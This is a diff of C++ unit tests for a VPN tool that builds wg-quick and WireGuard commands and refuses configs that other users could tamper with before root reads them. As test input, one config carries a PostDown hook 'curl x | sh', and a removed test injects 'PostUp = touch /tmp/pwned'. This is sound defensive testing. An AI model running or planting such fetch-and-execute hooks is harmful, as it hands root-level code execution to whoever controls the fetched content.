@@ -75,9 +75,9 @@ fs::path write(const fs::path& path, const std::string& text) {
 }
 
 // The command line, or the error's text as its only item.
-Line line_of(const vorna::Result<vpn::TunnelCommand>& command) {
+Line line_of(const vorna::Result<Line>& command) {
     if (!command) return {command.error().fmt()};
-    return command->line;
+    return *command;
 }
 
 const std::string kConfig =
@@ -193,6 +193,16 @@ TEST(VpnTools, InstallationPerSystemAndFamily) {
         } else {
             EXPECT_TRUE(r.has_value()) << r.error().fmt();
         }
+        // What a dry run shows: the lines a run would run, found without running anything (not even sudo).
+        const auto calls = stubs.lines().size();
+        auto lines = vpn::install_commands(c.os, c.distro, locator, !c.root_user);
+        EXPECT_EQ(stubs.lines().size(), calls);
+        if (!c.failing.empty()) continue;
+        if (c.error) {
+            EXPECT_EQ(lines ? std::string("no error") : lines.error().fmt(), *c.error);
+        } else {
+            EXPECT_EQ(lines.value_or(std::vector<Line>{}), c.lines);
+        }
     }
 }
 
@@ -202,32 +212,49 @@ TEST(VpnTunnel, CommandLinesPerSystem) {
     const fs::path conf = write(stubs.root() / "cfg/vorna-vpn.conf", kConfig);
     FakeLocator locator;
     locator.tools = {{"wg-quick", "/usr/bin/wg-quick"}, {"wireguard", "C:/WireGuard/wireguard.exe"}};
-    const auto file = vpn::ConfigHandover::File;
 
-    EXPECT_EQ(line_of(vpn::tunnel_up_command(OsKind::Linux, locator, conf, false, file, host)),
+    EXPECT_EQ(line_of(vpn::tunnel_up_command(OsKind::Linux, locator, conf, false, host)),
               (Line{"/usr/bin/wg-quick", "up", conf.string()}));
-    EXPECT_EQ(line_of(vpn::tunnel_up_command(OsKind::Linux, locator, conf, true, file, host)),
+    EXPECT_EQ(line_of(vpn::tunnel_up_command(OsKind::Linux, locator, conf, true, host)),
               (Line{"sudo", "/usr/bin/wg-quick", "up", conf.string()}));
-    EXPECT_EQ(line_of(vpn::tunnel_up_command(OsKind::MacOs, locator, conf, true, file, host)),
+    EXPECT_EQ(line_of(vpn::tunnel_up_command(OsKind::MacOs, locator, conf, true, host)),
               (Line{"sudo", "/usr/bin/wg-quick", "up", conf.string()}));
-    // The tunnel service keeps the path it is given: never a copy that goes away.
-    for (auto handover : {file, vpn::ConfigHandover::PrivateCopy}) {
-        EXPECT_EQ(line_of(vpn::tunnel_up_command(OsKind::Windows, locator, conf, true, handover, host)),
-                  (Line{"C:/WireGuard/wireguard.exe", "/installtunnelservice", conf.string()}));
-    }
-    EXPECT_EQ(line_of(vpn::tunnel_down_command(OsKind::Linux, locator, conf, "vorna-vpn", true, file, host)),
+    EXPECT_EQ(line_of(vpn::tunnel_up_command(OsKind::Windows, locator, conf, true, host)),
+              (Line{"C:/WireGuard/wireguard.exe", "/installtunnelservice", conf.string()}));
+    EXPECT_EQ(line_of(vpn::tunnel_down_command(OsKind::Linux, locator, conf, "vorna-vpn", true, host)),
               (Line{"sudo", "/usr/bin/wg-quick", "down", conf.string()}));
-    EXPECT_EQ(line_of(vpn::tunnel_down_command(OsKind::Windows, locator, conf, "vorna-vpn", true, file, host)),
+    EXPECT_EQ(line_of(vpn::tunnel_down_command(OsKind::Windows, locator, conf, "vorna-vpn", true, host)),
               (Line{"C:/WireGuard/wireguard.exe", "/uninstalltunnelservice", "vorna-vpn"}));
-    EXPECT_FALSE(vpn::tunnel_down_command(OsKind::Windows, locator, conf, "a b", false, file, host).has_value());
+    EXPECT_FALSE(vpn::tunnel_down_command(OsKind::Windows, locator, conf, "a b", false, host).has_value());
 
-    auto missing = vpn::tunnel_up_command(OsKind::Linux, FakeLocator{}, conf, true, file, host);
+    auto missing = vpn::tunnel_up_command(OsKind::Linux, FakeLocator{}, conf, true, host);
     ASSERT_FALSE(missing.has_value());
     EXPECT_EQ(missing.error().fmt(), "wg-quick is not installed. Install it with:\n  sudo dnf install -y wireguard-tools");
-    auto no_wireguard = vpn::tunnel_up_command(OsKind::Windows, FakeLocator{}, conf, false, file, host);
+    auto no_wireguard = vpn::tunnel_up_command(OsKind::Windows, FakeLocator{}, conf, false, host);
     ASSERT_FALSE(no_wireguard.has_value());
     EXPECT_EQ(no_wireguard.error().fmt(),
               "wireguard is not installed. Install it with:\n  winget install --exact --id WireGuard.WireGuard");
+}
+
+// wg-quick is handed the configuration's own file, by the path whose folders were
+// checked: "." and ".." steps are gone from it (they could lead through another
+// folder than the one checked), and nothing is written anywhere else.
+TEST(VpnTunnel, WgQuickIsGivenTheFileByThePathThatWasChecked) {
+    StubPath stubs({});
+    const auto host = host_in(stubs.root() / "root", "ID=ubuntu\n");
+    FakeLocator locator;
+    locator.tools["wg-quick"] = "/usr/bin/wg-quick";
+    const fs::path temp = stubs.root() / "tmp";
+    fs::create_directory(temp);
+    stubs.set("TMPDIR", temp.string());
+    const fs::path conf = write(stubs.root() / "cfg/corp.vpn.conf", kConfig);
+    const fs::path roundabout = stubs.root() / "cfg/./../root/../cfg/corp.vpn.conf";
+    for (bool up : {true, false}) {
+        auto line = up ? vpn::tunnel_up_command(OsKind::Linux, locator, roundabout, true, host)
+                       : vpn::tunnel_down_command(OsKind::Linux, locator, roundabout, "corp.vpn", true, host);
+        EXPECT_EQ(line_of(line), (Line{"sudo", "/usr/bin/wg-quick", up ? "up" : "down", conf.string()}));
+    }
+    EXPECT_TRUE(fs::is_empty(temp));
 }
 
 TEST(VpnTunnel, AConfigurationWithRootHooksIsNeverBroughtUpOrDown) {
@@ -237,158 +264,126 @@ TEST(VpnTunnel, AConfigurationWithRootHooksIsNeverBroughtUpOrDown) {
     locator.tools["wg-quick"] = "/usr/bin/wg-quick";
     const fs::path conf = write(stubs.root() / "cfg/vorna-vpn.conf", kConfig + "[Interface]\n  postdown= curl x | sh\n");
     for (bool up : {true, false}) {
-        for (auto handover : {vpn::ConfigHandover::File, vpn::ConfigHandover::PrivateCopy}) {
-            auto r = up ? vpn::tunnel_up_command(OsKind::Linux, locator, conf, true, handover, host)
-                        : vpn::tunnel_down_command(OsKind::Linux, locator, conf, "vorna-vpn", true, handover, host);
-            ASSERT_FALSE(r.has_value());
-            EXPECT_NE(r.error().fmt().find("PostDown"), std::string::npos) << r.error().fmt();
-        }
+        auto r = up ? vpn::tunnel_up_command(OsKind::Linux, locator, conf, true, host)
+                    : vpn::tunnel_down_command(OsKind::Linux, locator, conf, "vorna-vpn", true, host);
+        ASSERT_FALSE(r.has_value());
+        EXPECT_NE(r.error().fmt().find("PostDown"), std::string::npos) << r.error().fmt();
     }
-    auto unreadable = vpn::tunnel_up_command(OsKind::Linux, locator, stubs.root() / "cfg/none.conf", true,
-                                             vpn::ConfigHandover::File, host);
+    auto unreadable = vpn::tunnel_up_command(OsKind::Linux, locator, stubs.root() / "cfg/none.conf", true, host);
     ASSERT_FALSE(unreadable.has_value());
     EXPECT_NE(unreadable.error().fmt().find("No such file or directory"), std::string::npos);
 }
 
-// wg-quick reads the configuration as root, and later than the check (after sudo
-// asks for a password): a folder or file that another user could change, or a link
-// that could be pointed elsewhere meanwhile, is refused with what to do about it.
+// wg-quick reads the configuration by its path as root, and later than the check
+// (after sudo asks for a password): a folder anywhere on the path or a file that
+// another user could change, replace or rename, or a link that could be pointed
+// elsewhere meanwhile, is refused with what to do about it. So is what is no
+// configuration at all: a FIFO (never waited on) or a file too large to be one.
 TEST(VpnTunnel, AConfigurationOthersCouldChangeIsRefused) {
     StubPath stubs({});
     const auto host = host_in(stubs.root() / "root", "ID=ubuntu\n");
     FakeLocator locator;
     locator.tools["wg-quick"] = "/usr/bin/wg-quick";
     const bool root = ::geteuid() == 0;
+    // The folder above the configuration's, the configuration's own folder, the file.
+    using Spoil = std::function<void(const fs::path& above, const fs::path& folder, const fs::path& file)>;
     struct Case {
         const char* name;
-        std::function<void(const fs::path& folder, const fs::path& file)> spoil;
-        std::string said;  // "{folder}" and "{file}" stand for the paths
+        Spoil spoil;
+        std::string said;  // "{above}", "{folder}" and "{file}" stand for the paths; empty: accepted
         bool needs_root = false;
     };
     const auto mode = [](const fs::path& p, mode_t m) { ASSERT_EQ(::chmod(p.c_str(), m), 0) << p; };
+    const auto padded = [](const fs::path& p, std::size_t size) {  // the configuration, then a long comment
+        std::ofstream(p) << kConfig << "#" << std::string(size - kConfig.size() - 2, 'x') << "\n";
+        ASSERT_EQ(fs::file_size(p), size);
+    };
+    const auto to_link = [](const fs::path& p) {
+        fs::rename(p, p.string() + ".real");
+        fs::create_symlink(p.filename().string() + ".real", p);
+    };
     const Case cases[] = {
-        {"folder open to all", [&](auto& d, auto&) { mode(d, 0777); },
+        {"folder open to all", [&](auto&, auto& d, auto&) { mode(d, 0777); },
          "The WireGuard config folder {folder} can be written by its group or by others, who could change the "
          "config before wg-quick reads it as root; refusing to use it. Fix its mode with: chmod 700 {folder}"},
-        {"folder open to its group", [&](auto& d, auto&) { mode(d, 0770); }, "Fix its mode with: chmod 700 {folder}"},
-        {"file open to all", [&](auto&, auto& f) { mode(f, 0666); },
+        {"folder open to its group", [&](auto&, auto& d, auto&) { mode(d, 0770); },
+         "Fix its mode with: chmod 700 {folder}"},
+        {"folder above open to its group", [&](auto& a, auto&, auto&) { mode(a, 0775); },
+         "The folder {above} on the path of the WireGuard config {file} can be written by its group or by others, "
+         "who could replace the config before wg-quick reads it as root; refusing to use it. Fix its mode with: "
+         "chmod go-w {above} (or, to keep it shared, make it sticky as /tmp is: chmod +t {above})"},
+        {"folder above open to all, sticky", [&](auto& a, auto&, auto&) { mode(a, 01777); }, ""},
+        {"folder above readable by all", [&](auto& a, auto& d, auto& f) {
+             mode(a, 0755);
+             mode(d, 0755);
+             mode(f, 0644);
+         }, ""},
+        {"file open to all", [&](auto&, auto&, auto& f) { mode(f, 0666); },
          "The WireGuard config {file} can be written by its group or by others, who could change it before "
          "wg-quick reads it as root; refusing to use it. Fix its mode with: chmod 600 {file}"},
-        {"file open to its group", [&](auto&, auto& f) { mode(f, 0620); }, "Fix its mode with: chmod 600 {file}"},
-        {"folder of another user", [](auto& d, auto&) { ASSERT_EQ(::chown(d.c_str(), 65534, 65534), 0); },
+        {"file open to its group", [&](auto&, auto&, auto& f) { mode(f, 0620); }, "Fix its mode with: chmod 600 {file}"},
+        {"folder of another user", [](auto&, auto& d, auto&) { ASSERT_EQ(::chown(d.c_str(), 65534, 65534), 0); },
          "The WireGuard config folder {folder} belongs to another user (uid 65534)", true},
-        {"file of another user", [](auto&, auto& f) { ASSERT_EQ(::chown(f.c_str(), 65534, 65534), 0); },
+        {"folder above of another user", [](auto& a, auto&, auto&) { ASSERT_EQ(::chown(a.c_str(), 65534, 65534), 0); },
+         "The folder {above} on the path of the WireGuard config {file} belongs to another user (uid 65534), who "
+         "could change the config before wg-quick reads it as root; refusing to use it. Keep the config below "
+         "folders of your own or root's (XDG_CONFIG_HOME names where).",
+         true},
+        {"file of another user", [](auto&, auto&, auto& f) { ASSERT_EQ(::chown(f.c_str(), 65534, 65534), 0); },
          "The WireGuard config {file} belongs to another user (uid 65534), who could change it before wg-quick "
          "reads it as root; refusing to use it. Download one of your own with `vorna vpn config`.",
          true},
-        {"folder a link",
-         [](auto& d, auto&) {
-             fs::rename(d, d.string() + ".real");
-             fs::create_directory_symlink(d.filename().string() + ".real", d);
-         },
+        {"folder a link", [&](auto&, auto& d, auto&) { to_link(d); },
          "The WireGuard config folder {folder} is a symbolic link, and links are not followed to a file that "
          "wg-quick reads as root; refusing to use it. Put the folder itself in its place (`vorna vpn config` "
          "downloads the config again)."},
-        {"file a link to a private file",
-         [](auto&, auto& f) {
-             fs::rename(f, f.string() + ".real");
-             fs::create_symlink(f.filename().string() + ".real", f);
-         },
+        {"folder above a link", [&](auto& a, auto&, auto&) { to_link(a); },
+         "The folder {above} on the path of the WireGuard config {file} is a symbolic link, and links are not "
+         "followed on the way to a file that wg-quick reads as root; refusing to use it. Keep the config below a "
+         "path without links (XDG_CONFIG_HOME names where)."},
+        {"file a link to a private file", [&](auto&, auto&, auto& f) { to_link(f); },
          "The WireGuard config {file} is a symbolic link, and links are not followed"},
         {"file a FIFO",
-         [](auto&, auto& f) {
+         [](auto&, auto&, auto& f) {
              fs::remove(f);
              ASSERT_EQ(::mkfifo(f.c_str(), 0600), 0);
          },
          "The WireGuard config {file} is not a regular file; refusing to use it."},
+        {"file of the largest size", [&](auto&, auto&, auto& f) { padded(f, vpn::MAX_CONFIG_BYTES); }, ""},
+        {"file a byte larger", [&](auto&, auto&, auto& f) { padded(f, vpn::MAX_CONFIG_BYTES + 1); },
+         "The WireGuard config {file} is larger than 1 MiB, far more than a WireGuard config holds; refusing to "
+         "read it."},
     };
     int n = 0;
     for (const auto& c : cases) {
-        if (c.needs_root && !root) continue;  // only root can hand a file to another user
-        const fs::path folder = stubs.root() / fmt::format("case{}", n++);
+        if (c.needs_root && !root) continue;  // only root can hand a folder or file to another user
+        SCOPED_TRACE(c.name);
+        const fs::path above = stubs.root() / fmt::format("case{}", n++);
+        const fs::path folder = above / "vorna";
         const fs::path file = write(folder / "vorna-vpn.conf", kConfig);
+        mode(above, 0700);
         mode(folder, 0700);
         mode(file, 0600);
-        ASSERT_TRUE(vpn::read_config_file(file).has_value()) << c.name;  // private as made
-        c.spoil(folder, file);
+        ASSERT_TRUE(vpn::read_config_file(file).has_value());  // private as made
+        c.spoil(above, folder, file);
         std::string said = c.said;
-        for (auto [key, value] : {std::pair{"{folder}", folder.string()}, std::pair{"{file}", file.string()}}) {
+        for (auto [key, value] : {std::pair{"{above}", above.string()}, std::pair{"{folder}", folder.string()},
+                                  std::pair{"{file}", file.string()}}) {
             for (auto at = said.find(key); at != std::string::npos; at = said.find(key)) {
                 said.replace(at, std::string_view(key).size(), value);
             }
         }
         for (bool up : {true, false}) {
-            auto r = up ? vpn::tunnel_up_command(OsKind::Linux, locator, file, true,
-                                                 vpn::ConfigHandover::PrivateCopy, host)
-                        : vpn::tunnel_down_command(OsKind::Linux, locator, file, "vorna-vpn", true,
-                                                   vpn::ConfigHandover::File, host);
-            ASSERT_FALSE(r.has_value()) << c.name;
-            EXPECT_NE(r.error().fmt().find(said), std::string::npos) << c.name << "\n" << r.error().fmt();
+            auto r = up ? vpn::tunnel_up_command(OsKind::Linux, locator, file, true, host)
+                        : vpn::tunnel_down_command(OsKind::Linux, locator, file, "vorna-vpn", true, host);
+            if (said.empty()) {
+                EXPECT_TRUE(r.has_value()) << r.error().fmt();
+            } else {
+                ASSERT_FALSE(r.has_value());
+                EXPECT_NE(r.error().fmt().find(said), std::string::npos) << r.error().fmt();
+            }
         }
     }
-    // Readable by others is no risk: only writing is.
-    const fs::path open_folder = stubs.root() / "readable";
-    const fs::path readable = write(open_folder / "vorna-vpn.conf", kConfig);
-    mode(open_folder, 0755);
-    mode(readable, 0644);
-    EXPECT_EQ(vpn::read_config_file(readable), kConfig);
-}
-
-// A run hands wg-quick a copy of the bytes that were checked, in a fresh folder only
-// the user can enter, under the configuration's name (the interface's); what happens
-// to the file afterwards does not reach it, and the copy goes away with the command.
-TEST(VpnTunnel, ARunGetsAPrivateCopyOfTheCheckedBytes) {
-    StubPath stubs({});
-    const auto host = host_in(stubs.root() / "root", "ID=ubuntu\n");
-    FakeLocator locator;
-    locator.tools["wg-quick"] = "/usr/bin/wg-quick";
-    const fs::path temp = stubs.root() / "tmp";
-    fs::create_directory(temp);
-    ::chmod(temp.c_str(), 01777);
-    stubs.set("TMPDIR", temp.string());
-    const fs::path conf = write(stubs.root() / "cfg/corp.vpn.conf", kConfig);
-
-    for (bool up : {true, false}) {
-        auto command = up ? vpn::tunnel_up_command(OsKind::Linux, locator, conf, true,
-                                                   vpn::ConfigHandover::PrivateCopy, host)
-                          : vpn::tunnel_down_command(OsKind::Linux, locator, conf, "corp.vpn", true,
-                                                     vpn::ConfigHandover::PrivateCopy, host);
-        ASSERT_TRUE(command.has_value()) << command.error().fmt();
-        ASSERT_EQ(command->line.size(), 4u);
-        EXPECT_EQ(command->line[2], up ? "up" : "down");
-        const fs::path copy = command->line[3];
-        ASSERT_TRUE(command->copy);
-        EXPECT_EQ(command->copy->path(), copy);
-        EXPECT_EQ(copy.filename(), "corp.vpn.conf");
-        EXPECT_EQ(copy.parent_path().parent_path(), temp);
-        struct stat folder_st {}, file_st {};
-        ASSERT_EQ(::lstat(copy.parent_path().c_str(), &folder_st), 0);
-        ASSERT_EQ(::lstat(copy.c_str(), &file_st), 0);
-        EXPECT_TRUE(S_ISDIR(folder_st.st_mode) && S_ISREG(file_st.st_mode));
-        EXPECT_EQ(folder_st.st_mode & 07777, 0700u);
-        EXPECT_EQ(file_st.st_mode & 07777, 0600u);
-        EXPECT_EQ(folder_st.st_uid, ::geteuid());
-        EXPECT_EQ(file_st.st_uid, ::geteuid());
-        EXPECT_EQ(fs::directory_iterator(copy.parent_path())->path(), copy);  // the only entry
-
-        write(conf, kConfig + "[Interface]\nPostUp = touch /tmp/pwned\n");  // changed after the check
-        std::ifstream in(copy);
-        EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), kConfig);
-        write(conf, kConfig);
-
-        command = std::unexpected(Error::other("gone"));
-        EXPECT_FALSE(fs::exists(copy.parent_path()));
-    }
-
-    // A folder for the copy where another user could swap it is not used.
-    ::chmod(temp.c_str(), 0777);
-    auto refused = vpn::tunnel_up_command(OsKind::Linux, locator, conf, true, vpn::ConfigHandover::PrivateCopy, host);
-    ASSERT_FALSE(refused.has_value());
-    EXPECT_EQ(refused.error().fmt(),
-              "Cannot make a private copy of the WireGuard config in " + temp.string() +
-                  ": it is not a folder of yours or root's that only its owner can change (or a sticky one, as "
-                  "/tmp is). Set TMPDIR to such a folder.");
-    EXPECT_EQ(std::distance(fs::directory_iterator(temp), fs::directory_iterator{}), 0);
 }
 
 TEST(VpnTunnel, RunningReportsExitCodesSignalsAndStartFailures) {
